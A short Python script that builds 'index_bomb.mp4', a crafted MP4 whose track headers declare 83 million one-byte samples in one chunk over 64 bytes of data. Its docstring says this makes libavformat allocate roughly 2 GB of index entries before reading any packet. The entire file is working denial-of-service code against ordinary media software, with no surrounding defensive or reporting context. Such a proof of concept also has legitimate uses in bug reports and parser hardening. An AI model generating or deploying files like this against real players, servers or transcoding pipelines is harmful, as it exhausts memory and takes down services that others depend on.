#!/usr/bin/env python3
"""Writes index_bomb.mp4: a valid-looking MP4 whose one video track declares 83 million samples
of one byte each, all in one chunk, over 64 bytes of data. Opening it, libavformat would build an
index entry per sample (about 2 GB) before reading a single packet.

Usage: make_index_bomb.py OUTPUT
"""
import struct
import sys

SAMPLES = 83_000_000
TIMESCALE = 25  # one tick per frame: the rate the headers claim is 25
MATRIX = struct.pack(">9I", 0x10000, 0, 0, 0, 0x10000, 0, 0, 0, 0x40000000)


def box(kind, payload):
    return struct.pack(">I4s", 8 + len(payload), kind) + payload


def full_box(kind, version, flags, payload):
    return box(kind, struct.pack(">I", (version << 24) | flags) + payload)


def movie(data_offset):
    mvhd = full_box(b"mvhd", 0, 0, struct.pack(">IIII", 0, 0, TIMESCALE, SAMPLES)
                    + struct.pack(">IH10x", 0x10000, 0x100) + MATRIX + bytes(24)
                    + struct.pack(">I", 2))
    tkhd = full_box(b"tkhd", 0, 3, struct.pack(">IIIII", 0, 0, 1, 0, SAMPLES) + bytes(8)
                    + struct.pack(">hhH2x", 0, 0, 0) + MATRIX + struct.pack(">II", 16 << 16, 16 << 16))
    mdhd = full_box(b"mdhd", 0, 0, struct.pack(">IIIIHH", 0, 0, TIMESCALE, SAMPLES, 0x55C4, 0))
    hdlr = full_box(b"hdlr", 0, 0, struct.pack(">I4s12x", 0, b"vide") + b"\0")
    vmhd = full_box(b"vmhd", 0, 1, bytes(8))
    dref = full_box(b"dref", 0, 0, struct.pack(">I", 1) + full_box(b"url ", 0, 1, b""))
    visual = (bytes(6) + struct.pack(">H", 1) + bytes(16)
              + struct.pack(">HHIIIH", 16, 16, 0x480000, 0x480000, 0, 1) + bytes(32)
              + struct.pack(">Hh", 24, -1))
    stbl = box(b"stbl",
               full_box(b"stsd", 0, 0, struct.pack(">I", 1) + box(b"mp4v", visual))
               # every sample one tick long,
               + full_box(b"stts", 0, 0, struct.pack(">III", 1, SAMPLES, 1))
               # all of them in the first chunk,
               + full_box(b"stsc", 0, 0, struct.pack(">IIII", 1, 1, SAMPLES, 1))
               # each one byte: a constant size, so no table of sizes at all
               + full_box(b"stsz", 0, 0, struct.pack(">II", 1, SAMPLES))
               + full_box(b"stco", 0, 0, struct.pack(">II", 1, data_offset)))
    minf = box(b"minf", vmhd + box(b"dinf", dref) + stbl)
    trak = box(b"trak", tkhd + box(b"mdia", mdhd + hdlr + minf))
    ftyp = box(b"ftyp", b"isom" + struct.pack(">I", 0x200) + b"isomiso2mp41")
    return ftyp + box(b"moov", mvhd + trak)


def main():
    head_size = len(movie(0))
    with open(sys.argv[1], "wb") as out:
        out.write(movie(head_size + 8) + box(b"mdat", bytes(64)))


if __name__ == "__main__":
    main()
